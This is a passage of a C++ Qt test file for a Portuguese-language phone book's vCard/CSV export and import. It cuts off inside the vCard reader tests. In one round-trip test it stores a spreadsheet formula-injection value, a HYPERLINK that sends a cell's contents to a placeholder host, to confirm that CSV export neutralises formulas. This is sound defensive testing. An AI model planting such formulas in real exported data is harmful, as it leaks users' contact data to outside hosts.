#include "agenda.h"
#include "contato.h"
#include "contatos_linha.h"
#include "cp1252.h"
#include "criacao.h"
#include "csv.h"
#include "letras.h"
#include "nome_arquivo.h"
#include "pagina.h"
#include "pastas.h"
#include "vcard.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QLocale>
#include <QRandomGenerator>
#include <QRegularExpression>
#include <QStringDecoder>
#include <QTemporaryDir>
#include <QTest>
#include <algorithm>
#include <cerrno>
#include <csignal>
#include <memory>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/syscall.h>
#include <sys/sysmacros.h>
#include <unistd.h>

// Export and import of the whole phone book against a real store in a folder of each test.
// What an import leaves is checked page by page against the bytes the page writer makes
// for the expected entries, so every one of the 250 pages is compared, changed or not.

namespace
{

// One entry and its place in the store. Page and slot count from 1, as the export shows them;
// Entradas_Da_Pagina turns the slot into an index.
struct Guardada {
    QChar letra;
    int pagina = 1;
    int posicao = 1;
    QString nome;
    QString telefone;
};
using Agenda = QList<Guardada>;

// What one run left behind. The status starts at -1, a value that none of the tests expects, so a
// run that never happened cannot pass for a success.
struct Execucao {
    int status = -1;
    QString saida;
    QString erros;
};

using Operacao = int (*)(const QString &, QTextStream &, QTextStream &);

// Runs an export or import in this process with its output caught in strings. Exporta_Contatos and
// Importa_Contatos share one signature, so the same helper serves both.
Execucao Executa(Operacao operacao, const QString &arquivo)
{
    Execucao execucao;
    // The streams write straight into the strings of execucao, so it has to be declared before
    // them.
    QTextStream saida(&execucao.saida);
    QTextStream erros(&execucao.erros);
    execucao.status = operacao(arquivo, saida, erros);
    return execucao;
}

// A file that cannot be opened gives the text <ausente> instead of empty bytes. A missing page
// then differs from any expected page and shows up by that word in the message, while an empty
// file stays distinguishable from a missing one.
QByteArray Le_Bytes(const QString &caminho)
{
    QFile arquivo(caminho);
    if (!arquivo.open(QIODevice::ReadOnly))
        return QByteArray("<ausente>");
    return arquivo.readAll();
}

// True only if the file opened and the write took every byte; callers wrap it in QVERIFY so that a
// bad setup is not mistaken for a bad result.
bool Escreve_Bytes(const QString &caminho, const QByteArray &bytes)
{
    QFile arquivo(caminho);
    return arquivo.open(QIODevice::WriteOnly | QIODevice::Truncate) && arquivo.write(bytes) == bytes.size();
}

// Collects the entries of one page, leaving the other slots empty. Slot 1 goes to index 0, so
// posicao must lie between 1 and Posicoes_Por_Pagina. If two entries name the same place, the
// later one wins.
Entradas Entradas_Da_Pagina(const Agenda &agenda, QChar letra, int pagina)
{
    Entradas entradas {};
    for (const Guardada &g : agenda)
        if (g.letra == letra && g.pagina == pagina)
            entradas[g.posicao - 1] = { g.nome, g.telefone };
    return entradas;
}

// Writes the given entries into a store that already exists. Pages with nothing in them are
// skipped and stay as Cria_Armazenamento made them, so this does not clear a page that was filled
// earlier. Grava_Pagina's result tests true when the save failed.
bool Grava_Agenda(const Agenda &agenda)
{
    for (const QChar letra : Letras)
        for (int pagina = 1; pagina <= Paginas_Por_Letra; ++pagina) {
            const Entradas entradas = Entradas_Da_Pagina(agenda, letra, pagina);
            const bool vazia = std::all_of(entradas.begin(), entradas.end(),
                [](const Entrada &e) { return e.nome.isEmpty() && e.telefone.isEmpty(); });
            if (!vazia && Grava_Pagina(letra, pagina, entradas))
                return false;
        }
    return true;
}

// The first page whose bytes are not those of the expected entries, or nothing.
QString Diferenca_Agenda(const Agenda &esperada)
{
    // Pages without an expected entry are compared too, with the bytes of an empty page. A contact
    // written in the wrong place therefore fails the test twice over: its own page lacks it and
    // another page has too much.
    for (const QChar letra : Letras)
        for (int pagina = 1; pagina <= Paginas_Por_Letra; ++pagina) {
            const QString relativo = Caminho_Relativo(letra, pagina);
            const std::optional<QByteArray> esperados
                = Formata_Pagina(pagina, Entradas_Da_Pagina(esperada, letra, pagina));
            const QByteArray lidos = Le_Bytes(Caminho_Completo(relativo));
            // Formata_Pagina gives nothing for entries a page cannot hold. That is a mistake in
            // the expectation, so it gets its own message instead of being reported as a
            // difference on disk.
            if (!esperados)
                return relativo + QStringLiteral(": entradas esperadas que a página não guarda");
            // Both sides are decoded from Windows-1252, the encoding of the pages, so that the
            // message is readable.
            if (lidos != *esperados)
                return QStringLiteral("%1 contém\n%2\nem vez de\n%3")
                    .arg(relativo, Decodifica_1252(lidos), Decodifica_1252(*esperados));
        }
    return {};
}

// The first `ate` slots of letter `letra`, in order, each with a name of its own.
Agenda Letra_Cheia(QChar letra, int ate = Paginas_Por_Letra * Posicoes_Por_Pagina)
{
    Agenda agenda;
    // The index is split into page and slot. With 5 slots a page, i = 49 gives page 49 / 5 + 1 =
    // 10 and slot 49 % 5 + 1 = 5, with the name "Aa 50" and phone "50" for letter A.
    for (int i = 0; i < ate; ++i)
        agenda.append({ letra, i / Posicoes_Por_Pagina + 1, i % Posicoes_Por_Pagina + 1,
            QStringLiteral("%1a %2").arg(letra).arg(i + 1), QString::number(i + 1) });
    return agenda;
}

// A character that a terminal would take as a command, or that turns the rest of a line around;
// the line ends are ours.
bool Tem_Controle(const QString &texto)
{
    // LF is the one control character let through; a tab or a CR in a report counts as a failure
    // as well. The ranges cover the C0 and C1 controls, DEL, and the marks, embeddings and
    // isolates that change text direction.
    return std::any_of(texto.begin(), texto.end(), [](QChar c) {
        const char16_t u = c.unicode();
        return u != u'\n'
            && (u < 0x20 || (u >= 0x7F && u <= 0x9F) || u == 0x061C || u == 0x200E || u == 0x200F
                || (u >= 0x202A && u <= 0x202E) || (u >= 0x2066 && u <= 0x2069));
    });
}

// Flattens one contact to a line for the tables: "name | phone" for a good one, "[problem] number"
// for one that was refused. The number is the card's position in a vCard file and the line in a
// CSV file. A card that was never closed gets [sem END] at the end.
QString Descreve(const Contato_Lido &lido)
{
    const QString fim = lido.sem_fim ? QStringLiteral(" [sem END]") : QString();
    if (!lido.problema.isEmpty())
        return QStringLiteral("[%1] %2").arg(lido.problema).arg(lido.numero) + fim;
    return lido.contato.nome + QStringLiteral(" | ") + lido.contato.telefone + fim;
}

// The error of the whole file comes first and the contacts after it. A reader that reported an
// error and still returned contacts would therefore give extra lines and fail the comparison.
QStringList Descreve(const Leitura_Contatos &leitura)
{
    QStringList linhas;
    if (!leitura.erro.isEmpty())
        linhas << QStringLiteral("erro: ") + leitura.erro;
    for (const Contato_Lido &lido : leitura.contatos)
        linhas << Descreve(lido);
    return linhas;
}

// Every contact's phone is its list of phones joined, each trimmed, none empty, none twice.
void Confere_Telefones(const Leitura_Contatos &leitura)
{
    // The check macros return from this helper only, not from the test that called it, but the
    // failure is still recorded against that test.
    for (const Contato_Lido &lido : leitura.contatos) {
        // The joined text and the list must agree, because the tables compare only the joined
        // text.
        QCOMPARE(lido.contato.telefone, Junta_Telefones(lido.telefones));
        for (const QString &telefone : lido.telefones)
            QVERIFY2(!telefone.isEmpty() && telefone == Apara_Valor(telefone)
                    && lido.telefones.count(telefone) == 1,
                qPrintable(lido.telefones.join(u'|')));
    }
}

QByteArray Fixture(const char *nome)
{
    // DADOS_CONTATOS must be defined by the build as a string literal, since it is joined to "/"
    // at compile time.
    return Le_Bytes(QStringLiteral(DADOS_CONTATOS "/") + QLatin1String(nome));
}

// A file size limit for the life of the object: a write past it fails with EFBIG.
class Limite_Tamanho
{
public:
    // Lowers the limit for the whole process, not for one file. Keep the object in a block that
    // holds just the operation under test, or other writes, the test's own log included, may fail
    // too.
    explicit Limite_Tamanho(rlim_t bytes)
    {
        // The old limit is saved first; the new one is a copy of it with only one field changed.
        getrlimit(RLIMIT_FSIZE, &anterior);
        // Going past the limit raises SIGXFSZ, whose default action ends the process. Ignoring it
        // before the limit is set makes the write return an error instead.
        sinal_anterior = std::signal(SIGXFSZ, SIG_IGN);
        rlimit novo = anterior;
        // Only the soft limit is lowered. The hard limit stays, so the destructor can raise the
        // soft one again without any privilege.
        novo.rlim_cur = bytes;
        setrlimit(RLIMIT_FSIZE, &novo);
    }
    ~Limite_Tamanho()
    {
        // The limit goes back before the signal handler, so there is no moment with the low limit
        // and the old handler together.
        setrlimit(RLIMIT_FSIZE, &anterior);
        std::signal(SIGXFSZ, sinal_anterior);
    }
    // A copy would restore the limit as soon as either object ended, while the other was still
    // meant to hold it.
    Limite_Tamanho(const Limite_Tamanho &) = delete;
    Limite_Tamanho &operator=(const Limite_Tamanho &) = delete;

private:
    rlimit anterior {};
    void (*sinal_anterior)(int) = nullptr;
};

// Read by the fsync below and set only through the object that follows, which clears it again even
// when a check returns early from the test.
bool falhar_sincronia_pasta = false;

// For the life of the object, syncing a folder fails with EIO (the fsync below), as a disk that
// cannot confirm what it holds would make it; a file's own sync still works.
class Falha_Sincronia_Pasta
{
public:
    // The flag is a plain bool, not a count: with two of these alive, the end of the first would
    // turn the failure off for both.
    Falha_Sincronia_Pasta() { falhar_sincronia_pasta = true; }
    ~Falha_Sincronia_Pasta() { falhar_sincronia_pasta = false; }
    Falha_Sincronia_Pasta(const Falha_Sincronia_Pasta &) = delete;
    Falha_Sincronia_Pasta &operator=(const Falha_Sincronia_Pasta &) = delete;
};

} // namespace

// The store is linked into this executable, so its calls to fsync come here first.
extern "C" int fsync(int fd)
{
    // fsync receives only a descriptor, so fstat is what tells a folder from a file. The flag is
    // tested first, and an ordinary sync goes straight to the system call.
    struct stat info;
    if (falhar_sincronia_pasta && ::fstat(fd, &info) == 0 && S_ISDIR(info.st_mode)) {
        // The caller reads the reason from errno, so it is set as the real call would set it
        // before returning -1.
        errno = EIO;
        return -1;
    }
    // The system call is made by number because calling fsync by name would come back to this
    // function without end. syscall sets errno itself on failure.
    return int(::syscall(SYS_fsync, fd));
}

// The data tables carry lists of Guardada in their columns, so Qt's meta-type system has to know
// the type. The macro must stand outside any namespace, which is why it comes after the unnamed
// one has closed.
Q_DECLARE_METATYPE(Guardada)

class tst_Contatos : public QObject
{
    Q_OBJECT

private slots:
    // Qt Test calls init and cleanup around every row of a table, not just around every test, so
    // no row sees the store of another.
    void init();
    void cleanup();

    void exporta_na_ordem_da_agenda_data();
    void exporta_na_ordem_da_agenda();
    void ida_e_volta_data();
    void ida_e_volta();
    void ida_e_volta_guarda_lugares_data();
    void ida_e_volta_guarda_lugares();
    void lugar_pedido_data();
    void lugar_pedido();
    void importa_outra_copia_data();
    void importa_outra_copia();
    void importa_outra_copia_incompleta();
    void exportacao_substitui_so_quando_completa_data();
    void exportacao_substitui_so_quando_completa();

    void le_vcard_data();
    void le_vcard();
    void le_csv_data();
    void le_csv();

    void formulas_neutralizadas_data();
    void formulas_neutralizadas();
    void leitura_linear_data();
    void leitura_linear();
    void limite_de_contatos_data();
    void limite_de_contatos();

    void importa_data();
    void importa();
    void importa_arquivos_de_outros_programas_data();
    void importa_arquivos_de_outros_programas();
    void estados_de_saida_data();
    void estados_de_saida();
    void gravacao_que_falha_no_meio();
    void relato_sem_controles();
    void relato_de_cartao_sem_fim();
    void simbolos_de_cada_telefone();
    void pagina_acima_do_limite_data();
    void pagina_acima_do_limite();
    void so_a_sincronia_da_pasta_falha();
    void exporta_so_para_arquivo_comum_data();
    void exporta_so_para_arquivo_comum();
    void exporta_um_contato();
    void nome_de_bytes_e_volta_data();
    void nome_de_bytes_e_volta();

private:
    // Gives the full path of a name in the current test's folder. It needs init to have run,
    // because it goes through pasta.
    QString Arquivo(const QString &nome) const { return QDir(pasta->path()).filePath(nome); }

    // Held by pointer so that cleanup can destroy the folder and init can make another with a new
    // path.
    std::unique_ptr<QTemporaryDir> pasta;
};

void tst_Contatos::init()
{
    // After this the program's folder is empty and has no store. A test that needs one creates it
    // itself, which leaves the others free to check what happens without one.
    pasta = std::make_unique<QTemporaryDir>();
    QVERIFY(pasta->isValid());
    Define_Pasta_Programa(pasta->path());
}

void tst_Contatos::cleanup()
{
    // Destroying the QTemporaryDir removes the folder with all it holds, and cleanup runs also
    // after a failed test.
    pasta.reset();
}

void tst_Contatos::exporta_na_ordem_da_agenda_data()
{
    QTest::addColumn<QString>("nome_arquivo");
    QTest::addColumn<QByteArray>("esperado");

    QTest::newRow("csv") << QStringLiteral("agenda.csv")
                         << QByteArray(
                                "\xEF\xBB\xBFNome,Telefone,Letra,P\xC3\xA1gina,Posi\xC3\xA7\xC3\xA3o\r\n"
                                "Abc\\Def,2,A,1,2\r\n"
                                "\"Ana, \"\"Nina\"\"\",11 11,A,10,5\r\n"
                                "Cid,,C,1,1\r\n"
                                "Clara,5 / 5,C,1,2\r\n"
                                "Z\xC3\xA9,,Z,1,1\r\n"
                                "Wagner; Filho,99 / 98-7,W,3,4\r\n");
    QTest::newRow("vcf")
        << QStringLiteral("agenda.VCF")
        << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Abc\\\\Def\r\nN:;Abc\\\\Def;;;\r\n"
                      "TEL:2\r\nX-VARNELO-POSICAO:A;1;2\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Ana\\, \"Nina\"\r\n"
                      "N:\"Nina\";Ana\\,;;;\r\nTEL:11 11\r\nX-VARNELO-POSICAO:A;10;5\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Cid\r\nN:;Cid;;;\r\n"
                      "X-VARNELO-POSICAO:C;1;1\r\nEND:VCARD\r\n"
                      // A number twice would not come back the same from two TELs.
                      "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Clara\r\nN:;Clara;;;\r\n"
                      "TEL:5 / 5\r\nX-VARNELO-POSICAO:C;1;2\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Z\xC3\xA9\r\nN:;Z\xC3\xA9;;;\r\n"
                      "X-VARNELO-POSICAO:Z;1;1\r\nEND:VCARD\r\n"
                      "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Wagner\\; Filho\r\n"
                      "N:Filho;Wagner\\;;;;\r\nTEL:99\r\nTEL:98-7\r\nX-VARNELO-POSICAO:W;3;4\r\n"
                      "END:VCARD\r\n");
}

// Letters as on the bar (Z before W), pages 1 to 10, slots 1 to 5; names as the window
// shows them; a slot with a phone and no name is not an entry; a card has one TEL a number.
void tst_Contatos::exporta_na_ordem_da_agenda()
{
    QFETCH(QString, nome_arquivo);
    QFETCH(QByteArray, esperado);
    // The creation functions return something that tests true on failure, hence the negation here
    // and in the other tests.
    QVERIFY(!Cria_Armazenamento());
    // The entries are listed out of order on purpose, so the order of the export cannot come from
    // the order given here. There are seven, but the one under B has a phone and no name, so six
    // are exported.
    QVERIFY(Grava_Agenda({ { u'W', 3, 4, QStringLiteral("Wagner; Filho"), QStringLiteral("99 / 98-7") },
        { u'Z', 1, 1, QStringLiteral("Zé"), QString() },
        { u'A', 10, 5, QStringLiteral("Ana, \"Nina\""), QStringLiteral("11 11") },
        { u'C', 1, 1, QStringLiteral("  Cid  "), QStringLiteral("  ") },
        { u'C', 1, 2, QStringLiteral("Clara"), QStringLiteral("5 / 5") },
        { u'B', 2, 3, QString(), QStringLiteral("555") },
        { u'A', 1, 2, QStringLiteral("Abc\\Def"), QStringLiteral("2") } }));

    const Execucao execucao = Executa(Exporta_Contatos, Arquivo(nome_arquivo));
    QCOMPARE(execucao.erros, QString());
    QCOMPARE(execucao.status, 0);
    QCOMPARE(execucao.saida, QStringLiteral("6 contatos exportados para %1.\n").arg(Arquivo(nome_arquivo)));
    QCOMPARE(Le_Bytes(Arquivo(nome_arquivo)), esperado);
}

void tst_Contatos::ida_e_volta_guarda_lugares_data()
{
    QTest::addColumn<QString>("nome_arquivo");
    QTest::newRow("vCard") << QStringLiteral("lugares.vcf");
    QTest::newRow("CSV") << QStringLiteral("lugares.csv");
}

// Entries spread over their letters, with free slots before them: exported and imported into
// a new phone book, each comes back to its own slot, not to the first free one.
void tst_Contatos::ida_e_volta_guarda_lugares()
{
    QFETCH(QString, nome_arquivo);
    const Agenda agenda = {
        { u'A', 5, 1, QStringLiteral("Ana"), QStringLiteral("1") },
        { u'A', 5, 3, QStringLiteral("Abel"), QString() },
        { u'J', 3, 2, QStringLiteral("João"), QStringLiteral("+55 11 3333-4444 / 9999") },
        { u'M', 10, 5, QStringLiteral("Marta Souza"), QStringLiteral("333") },
        { u'E', 2, 4, QStringLiteral("Érica"), QStringLiteral("4") },
        { u'Y', 1, 5, QStringLiteral("Yara"), QStringLiteral("5") },
    };
    QVERIFY(!Cria_Armazenamento());
    QVERIFY(Grava_Agenda(agenda));
    const QString arquivo = Arquivo(nome_arquivo);
    QCOMPARE(Executa(Exporta_Contatos, arquivo).status, 0);

    QTemporaryDir outra;
    QVERIFY(outra.isValid());
    Define_Pasta_Programa(outra.path());
    const Execucao importacao = Executa(Importa_Contatos, arquivo);
    QCOMPARE(importacao.erros, QString());
    QCOMPARE(importacao.saida, QStringLiteral("6 importados, 0 já existentes, 0 não importados\n"));
    const QString diferenca = Diferenca_Agenda(agenda);
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
}

void tst_Contatos::lugar_pedido_data()
{
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<QByteArray>("vcard");
    QTest::addColumn<QString>("relato");
    QTest::addColumn<Agenda>("depois");

    const Guardada joana { u'J', 3, 2, QStringLiteral("Joana"), QStringLiteral("7") };
    QTest::newRow("livre e da letra") << QByteArray("Joao,1,J,3,3\r\n") << QByteArray("João;1;J;3;3")
                                      << QString() << Agenda { joana, { u'J', 3, 3, "João", "1" } };
    QTest::newRow("ocupado")
        << QByteArray("Joao,1,J,3,2\r\n") << QByteArray("João;1;J;3;2")
        << "João: a posição 2 da página 3 da letra J está ocupada; foi para a posição 1 da "
           "página 1\n"
        << Agenda { joana, { u'J', 1, 1, "João", "1" } };
    QTest::newRow("de outra letra")
        << QByteArray("Joao,1,M,3,3\r\n") << QByteArray("João;1;M;3;3")
        << "João: a posição 3 da página 3 da letra M não é da letra do nome; foi para a "
           "posição 1 da página 1\n"
        << Agenda { joana, { u'J', 1, 1, "João", "1" } };
    // What names no slot of ours is no slot: the first free one, as for another program's file.
    QTest::newRow("página 11") << QByteArray("Joao,1,J,11,1\r\n") << QByteArray("João;1;J;11;1") << QString()
                               << Agenda { joana, { u'J', 1, 1, "João", "1" } };
    QTest::newRow("K") << QByteArray("Joao,1,K,1,2\r\n") << QByteArray("João;1;K;1;2") << QString()
                       << Agenda { joana, { u'J', 1, 1, "João", "1" } };
    QTest::newRow("letra minúscula") << QByteArray("Joao,1,j,3,3\r\n") << QByteArray("João;1;j;3;3")
                                     << QString() << Agenda { joana, { u'J', 1, 1, "João", "1" } };
}

// A file that names the slot of each contact, into a phone book that already has entries:
// the named slot when it is free and of the name's letter, else the first free one, said in
// the report. The same for our CSV's columns and our vCard's X-VARNELO-POSICAO.
void tst_Contatos::lugar_pedido()
{
    QFETCH(QByteArray, csv);
    QFETCH(QByteArray, vcard);
    QFETCH(QString, relato);
    QFETCH(Agenda, depois);
    const QStringList partes = QString::fromUtf8(vcard).split(u';');
    const QByteArray cartao = "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:" + partes[0].toUtf8()
        + "\r\nTEL:" + partes[1].toUtf8() + "\r\nX-VARNELO-POSICAO:"
        + (partes[2] + u';' + partes[3] + u';' + partes[4]).toUtf8() + "\r\nEND:VCARD\r\n";
    const QByteArray tabela
        = "Nome,Telefone,Letra,P\xC3\xA1gina,Posi\xC3\xA7\xC3\xA3o\r\n" + csv.replace("Joao", "Jo\xC3\xA3o");
    for (const auto &[nome, bytes] : { std::pair(QStringLiteral("pedido.csv"), tabela),
             std::pair(QStringLiteral("pedido.vcf"), cartao) }) {
        QTemporaryDir outra;
        QVERIFY(outra.isValid());
        Define_Pasta_Programa(outra.path());
        QVERIFY(!Cria_Armazenamento());
        QVERIFY(Grava_Agenda({ depois.front() }));
        const QString arquivo = outra.filePath(nome);
        QVERIFY(Escreve_Bytes(arquivo, bytes));
        const Execucao importacao = Executa(Importa_Contatos, arquivo);
        QCOMPARE(
            importacao.saida, relato + QStringLiteral("1 importado, 0 já existentes, 0 não importados\n"));
        QCOMPARE(importacao.status, 0);
        const QString diferenca = Diferenca_Agenda(depois);
        QVERIFY2(diferenca.isEmpty(), qPrintable(nome + u' ' + diferenca));
    }
}

void tst_Contatos::importa_outra_copia_data()
{
    QTest::addColumn<QString>("dada"); // what --importar is given: "Dat" or the folder that holds it
    QTest::addColumn<bool>("ocupada"); // the phone book it goes into already holds J 3 2
    QTest::newRow("a pasta Dat, numa agenda nova") << "Dat" << false;
    QTest::newRow("a pasta que a tem") << "" << false;
    QTest::newRow("numa agenda com um lugar ocupado") << "Dat" << true;
}

// A portable copy's phone book moved into another (the installed one): --importar of its Dat
// puts every entry in the slot it had, the first free one where that is taken (said so).
void tst_Contatos::importa_outra_copia()
{
    QFETCH(QString, dada);
    QFETCH(bool, ocupada);
    const Agenda portatil = {
        { u'A', 5, 1, QStringLiteral("Ana"), QStringLiteral("1 / 2 / 1") },
        { u'J', 3, 2, QStringLiteral("João"), QStringLiteral("+55 11 3333-4444") },
        { u'M', 10, 5, QStringLiteral("Marta Souza"), QString() },
        { u'Y', 1, 5, QStringLiteral("Yara"), QStringLiteral("5") },
    };
    QVERIFY(!Cria_Armazenamento());
    QVERIFY(Grava_Agenda(portatil));
    const QString origem = QDir(pasta->path()).filePath(dada);

    QTemporaryDir instalada;
    QVERIFY(instalada.isValid());
    Define_Pasta_Programa(instalada.path());
    const Guardada joana { u'J', 3, 2, QStringLiteral("Joana"), QStringLiteral("7") };
    if (ocupada) {
        QVERIFY(!Cria_Armazenamento());
        QVERIFY(Grava_Agenda({ joana }));
    }
    const Execucao importacao = Executa(Importa_Contatos, origem);
    QCOMPARE(importacao.erros, QString());
    QCOMPARE(importacao.saida,
        (ocupada ? QStringLiteral(
             "João: a posição 2 da página 3 da letra J está ocupada; foi para a posição 1 "
             "da página 1\n")
                 : QString())
            + QStringLiteral("4 importados, 0 já existentes, 0 não importados\n"));
    QCOMPARE(importacao.status, 0);
    Agenda depois = portatil;
    if (ocupada) {
        depois[1].pagina = depois[1].posicao = 1;
        depois.append(joana);
    }
    const QString diferenca = Diferenca_Agenda(depois);
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));

    // Once more: everything is there already.
    QCOMPARE(Executa(Importa_Contatos, origem).saida,
        QStringLiteral("0 importados, 4 já existentes, 0 não importados\n"));
}

// A store with a page missing is not half imported.
void tst_Contatos::importa_outra_copia_incompleta()
{
    QVERIFY(!Cria_Armazenamento());
    QVERIFY(Grava_Agenda({ { u'A', 1, 1, QStringLiteral("Ana"), QStringLiteral("1") } }));
    QVERIFY(QFile::remove(Caminho_Completo(Caminho_Relativo(u'Q', 7))));
    const QString origem = QDir(pasta->path()).filePath(QStringLiteral("Dat"));
    QTemporaryDir instalada;
    QVERIFY(instalada.isValid());
    Define_Pasta_Programa(instalada.path());
    QVERIFY(!Cria_Armazenamento());
    const Execucao importacao = Executa(Importa_Contatos, origem);
    QCOMPARE(importacao.status, 1);
    QVERIFY2(importacao.erros.contains(QStringLiteral("7.dat")), qPrintable(importacao.erros));
    QCOMPARE(importacao.saida, QString());
    const QString diferenca = Diferenca_Agenda({});
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
}

void tst_Contatos::ida_e_volta_data()
{
    QTest::addColumn<QString>("nome_arquivo");
    QTest::newRow("vCard") << QStringLiteral("ida.vcf");
    QTest::newRow("CSV") << QStringLiteral("ida.csv");
}

// Export, then import into a folder with no store yet: the same entries in the same places.
void tst_Contatos::ida_e_volta()
{
    QFETCH(QString, nome_arquivo);
    // Two- and three-octet sequences, so that folding at 75 octets meets them at every offset.
    QString longo = QStringLiteral("Alcântara");
    // Each round adds 9 bytes while the number has one digit and 10 after that. With the 10 bytes
    // of the first word the name comes to 400 bytes, enough for several folds.
    for (int i = 0; i < 40; ++i)
        longo += QStringLiteral(" €çã") + QString::number(i);
    // Within each letter the entries fill the slots from the first one on without a gap; the long
    // name is the sixth under A and so opens page 2. An import puts each contact in the first free
    // slot, so a gap here would close on the way back and the places would no longer match.
    Agenda agenda = {
        { u'A', 1, 1, QStringLiteral("Aurélia Müller-Çelik"), QStringLiteral("+55 (11) 3333-4444") },
        { u'A', 1, 2, QStringLiteral("Antônio; Filho"), QStringLiteral("1;2") },
        { u'A', 1, 3, QStringLiteral("Ana, a \"Nina\""), QString() },
        { u'A', 1, 4, QStringLiteral("André \\ Barra\\"), QStringLiteral("12\\34") },
        { u'A', 1, 5, QStringLiteral("Aço, Ferro & Cia; Ltda."), QStringLiteral("\"1\",2") },
        { u'A', 2, 1, longo, QStringLiteral("9") },
        { u'B', 1, 1, QStringLiteral("bia minúscula"), QString() },
        { u'M', 1, 1, QStringLiteral("Mário: sócio=1\tguia"), QStringLiteral("ramal: 2") },
        { u'Z', 1, 1, QStringLiteral("Zoë Ñúñez"), QStringLiteral("œ ‰ „") },
        { u'W', 1, 1, QStringLiteral("Wanda"), QStringLiteral("1") },
        { u'Y', 1, 1, QStringLiteral("yuri"), QStringLiteral("2") },
        // What a spreadsheet would evaluate, marked in the CSV and unmarked on the way back.
        { u'F', 1, 1, QStringLiteral("Fórmula"),
            QStringLiteral("=HYPERLINK(\"http://x.invalid/?x=\"&A2;\"ligar\")") },
        { u'F', 1, 2, QStringLiteral("Fábio"), QStringLiteral("'=1+1") },
        { u'F', 1, 3, QStringLiteral("Flávia"), QStringLiteral("+1+1") },
        { u'F', 1, 4, QStringLiteral("Fred"), QStringLiteral("@-Ana-") },
    };
    QVERIFY(!Cria_Armazenamento());
    QVERIFY(Grava_Agenda(agenda));
    const QString arquivo = Arquivo(nome_arquivo);
    const Execucao exportacao = Executa(Exporta_Contatos, arquivo);
    // Checked before the bytes are examined, so that a failed export is not reported as a badly
    // folded file.
    QCOMPARE(exportacao.status, 0);

    const QByteArray bytes = Le_Bytes(arquivo);
    if (nome_arquivo.endsWith(QLatin1String(".vcf"))) {
        // CR LF only; no line over 75 octets; every line UTF-8 on its own; some line folded.
        QVERIFY(bytes.endsWith("\r\n"));
        QList<QByteArray> linhas = bytes.split('\n');
        // The text ends in LF, so the split leaves an empty piece at the end that is not a line.
        linhas.removeLast();
        bool dobrou = false;
        for (const QByteArray &linha : linhas) {
            // Exactly one CR, at the end of the line, rules out both a bare LF and a stray CR
            // inside the text.
            QVERIFY2(linha.endsWith('\r') && linha.count('\r') == 1, linha.constData());
            QVERIFY2(linha.size() - 1 <= 75, linha.constData());
            // A new decoder for each line keeps an error or a half-read character from carrying
            // over. A character cut by a fold therefore shows as an error in its own line.
            QStringDecoder utf8(QStringDecoder::Utf8, QStringDecoder::Flag::Stateless);
            (void)utf8.decode(linha);
            QVERIFY2(!utf8.hasError(), linha.constData());
            dobrou = dobrou || linha.startsWith(' ');
        }
        // Without this the checks on line length could pass on an export that never had to fold
        // anything.
        QVERIFY(dobrou);
    }

    QTemporaryDir outra;
    QVERIFY(outra.isValid());
    // The second folder has no store, so what is found there can only come from the import. The
    // file is still read from the first folder by its full path. The program keeps pointing at
    // this folder after the test ends, until init sets the next one.
    Define_Pasta_Programa(outra.path());
    const Execucao importacao = Executa(Importa_Contatos, arquivo);
    QCOMPARE(importacao.erros, QString());
    // Fifteen is the number of entries in the list above, so a contact added there changes this
    // line too.
    QCOMPARE(importacao.saida, QStringLiteral("15 importados, 0 já existentes, 0 não importados\n"));
    QCOMPARE(importacao.status, 0);
    const QString diferenca = Diferenca_Agenda(agenda);
    QVERIFY2(diferenca.isEmpty(), qPrintable(diferenca));
}

void tst_Contatos::exportacao_substitui_so_quando_completa_data()
{
    QTest::addColumn<QString>("como");
    QTest::addColumn<int>("status");
    QTest::newRow("exportação completa") << QStringLiteral("completa") << 0;
    QTest::newRow("disco cheio no meio") << QStringLiteral("limite") << 1;
    QTest::newRow("página ilegível") << QStringLiteral("ilegivel") << 1;
}

// The old file stays byte for byte until a whole new one replaces it, and no partial file
// is left beside it.
void tst_Contatos::exportacao_substitui_so_quando_completa()
{
    QFETCH(QString, como);
    QFETCH(int, status);
    QVERIFY(!Cria_Armazenamento());
    QVERIFY(Grava_Agenda(Letra_Cheia(u'D', 12)));
    QVERIFY(QDir(pasta->path()).mkdir(QStringLiteral("saida")));
    const QString arquivo = Arquivo(QStringLiteral("saida/agenda.vcf"));
    const QByteArray antigo = "BEGIN:VCARD\r\nFN:Antigo\r\nEND:VCARD\r\n";
    QVERIFY(Escreve_Bytes(arquivo, antigo));

    Execucao execucao;
    if (como == QLatin1String("limite")) {
        const Limite_Tamanho limite(100);
        execucao = Executa(Exporta_Contatos, arquivo);
    } else {
        if (como == QLatin1String("ilegivel"))
            QVERIFY(QFile::remove(Caminho_Completo(Caminho_Relativo(u'D', 3))));
        execucao = Executa(Exporta_Contatos, arquivo);
    }
    QCOMPARE(execucao.status, status);
    QCOMPARE(QDir(Arquivo(QStringLiteral("saida")))
                 .entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
        QStringList { QStringLiteral("agenda.vcf") });
    if (status == 0) {
        QCOMPARE(execucao.erros, QString());
        QCOMPARE(Le_Bytes(arquivo).count("BEGIN:VCARD"), 12);
    } else {
        QCOMPARE(execucao.saida, QString());
        QVERIFY2(execucao.erros.startsWith(QStringLiteral("varnelo: Não foi possível")),
            qPrintable(execucao.erros));
        // Our words for the system's reason, on lines a terminal ends with LF.
        if (como == QLatin1String("limite"))
            QVERIFY2(execucao.erros.endsWith(u':' + QChar(u'\n') + Texto_Erro(EFBIG) + u'\n'),
                qPrintable(execucao.erros));
        QVERIFY2(!execucao.erros.contains(u'\r'), qPrintable(execucao.erros));
        QCOMPARE(Le_Bytes(arquivo), antigo);
    }
}

void tst_Contatos::le_vcard_data()
{
    QTest::addColumn<QByteArray>("bytes");
    QTest::addColumn<QStringList>("esperado");

